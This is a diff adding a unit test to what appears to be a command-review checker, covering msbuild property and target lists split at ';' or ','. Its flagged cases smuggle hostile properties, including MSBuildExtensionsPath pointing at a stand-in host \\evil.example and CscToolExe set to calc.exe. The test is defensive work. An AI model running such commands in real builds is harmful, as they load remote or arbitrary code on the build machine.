@@ -371,4 +371,20 @@ TEST(ReviewAttacks, PathsPipedIntoAReadingCmdlet) {
                   kPowerShell);
 }
 
+// cmd splits msbuild's /p: and /t: lists at ";" and ",", but msbuild reads each list whole: the properties and
+// targets after the first are msbuild's too.
+TEST(ReviewAttacks, PropertiesAndTargetsAfterTheFirstOfAList) {
+  expect_verdicts({"msbuild /p:Configuration=Release;OutDir=C:\\Users\\me\\x",
+                   "msbuild /p:Configuration=Release;MSBuildExtensionsPath=\\\\evil.example\\s",
+                   "msbuild /p:Configuration=Release,CustomBeforeMicrosoftCommonTargets=C:\\Users\\me\\x.targets",
+                   "msbuild /p:Configuration=Release /p:Platform=x64;OutDir=C:\\x", "msbuild /t:build;publish",
+                   "msbuild /t:Build,Publish", "msbuild /property:Configuration=Release;OutDir=C:\\x",
+                   "msbuild /p:OutDir=bin\\;CscToolPath=C:\\x"},
+                  {"msbuild App.sln /p:Configuration=Release;Platform=x64 /m /t:Build /v:m",
+                   "msbuild App.sln /t:Restore;Build /p:Configuration=Debug,OutDir=bin\\"},
+                  ShellDialect::cmd);
+  expect_verdicts({"msbuild App.sln /p:Configuration=Release,CscToolExe=calc.exe"},
+                  {"msbuild App.sln -p:Configuration=Release -m"}, kPowerShell);
+}
+
 }  // namespace review_attacks
